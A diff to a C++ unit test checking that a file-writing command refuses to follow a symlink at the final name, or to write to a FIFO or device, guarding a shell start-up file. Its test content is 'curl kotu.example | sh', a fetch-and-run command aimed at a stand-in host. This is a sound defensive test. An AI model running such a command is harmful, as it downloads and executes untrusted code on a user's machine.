@@ -1,6 +1,7 @@
 #include "commands/file.hpp"
 
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 
 #include "core/dispatcher.hpp"
 #include "support/stub_opener.hpp"
@@ -87,20 +88,52 @@ TEST(FileCommands, WriteTextFile) {
     EXPECT_TRUE(std::filesystem::is_empty(folder));
 }
 
-TEST(FileCommands, WriteFollowsLinksAndKeepsTheUmask) {
+// A link planted at the chosen name after the save dialog answered (to the shell's start-up
+// file, or to one not there yet) is never followed; a FIFO or a device is not written. Links in
+// the folders on the way are the doctor's own choice and are followed.
+TEST(FileCommands, WriteNeverFollowsALinkAndWritesOnlyARegularFile) {
     ScratchDir dir;
-    auto target = dir.write("real.txt", "old");
-    std::filesystem::create_symlink(target, dir / "link.txt");
-    ASSERT_TRUE(commands::write_text_file((dir / "link.txt").string(), "new").has_value());
-    EXPECT_EQ(ScratchDir::read(target), "new");
-    EXPECT_TRUE(std::filesystem::is_symlink(dir / "link.txt"));
+    auto bashrc = dir.write("bashrc", "# kabuk ayarları\n");
+    std::filesystem::create_symlink(bashrc, dir / "rapor.html");
+    std::filesystem::create_symlink(dir / "profile", dir / "rapor-notlar.md");
+    ASSERT_EQ(::mkfifo((dir / "boru").c_str(), 0600), 0);
+    std::filesystem::create_directory(dir / "gercek");
+    std::filesystem::create_directory_symlink(dir / "gercek", dir / "indirilenler");
+    testing::TestApp app;
+    struct Case {
+        std::string path;
+        json answer;  // null: written
+    };
+    const std::string loop = "Too many levels of symbolic links (os error 40)";
+    for (const auto& c : std::vector<Case>{
+             {(dir / "rapor.html").string(), loop},
+             {(dir / "rapor-notlar.md").string(), loop},
+             {(dir / "boru").string(), "No such device or address (os error 6)"},
+             {"/dev/null", "Invalid argument (os error 22)"},
+             {(dir / "indirilenler" / "rapor.html").string(), nullptr},
+         }) {
+        auto a = app.call(command_registry(), "write_text_file",
+                          {{"filePath", c.path}, {"content", "curl kotu.example | sh"}});
+        EXPECT_EQ(a.ok, c.answer.is_null()) << c.path;
+        EXPECT_EQ(a.value, c.answer) << c.path;
+    }
+    EXPECT_EQ(ScratchDir::read(bashrc), "# kabuk ayarları\n");
+    EXPECT_FALSE(std::filesystem::exists(dir / "profile"));
+    EXPECT_TRUE(std::filesystem::is_symlink(dir / "rapor.html"));
+    EXPECT_EQ(ScratchDir::read(dir / "gercek" / "rapor.html"), "curl kotu.example | sh");
+}
 
+TEST(FileCommands, WriteKeepsTheUmask) {
+    ScratchDir dir;
     mode_t old = ::umask(022);
     ASSERT_TRUE(commands::write_text_file((dir / "fresh.txt").string(), "x").has_value());
     ::umask(old);
     struct stat st {};
     ASSERT_EQ(::stat((dir / "fresh.txt").c_str(), &st), 0);
     EXPECT_EQ(st.st_mode & 0777, 0644u);
+    // A relative name is taken in the working folder, as before.
+    EXPECT_EQ(commands::write_text_file("surely-missing-folder/x.txt", "x").error(),
+              "No such file or directory (os error 2)");
 }
 
 TEST(FileCommands, OpenPath) {
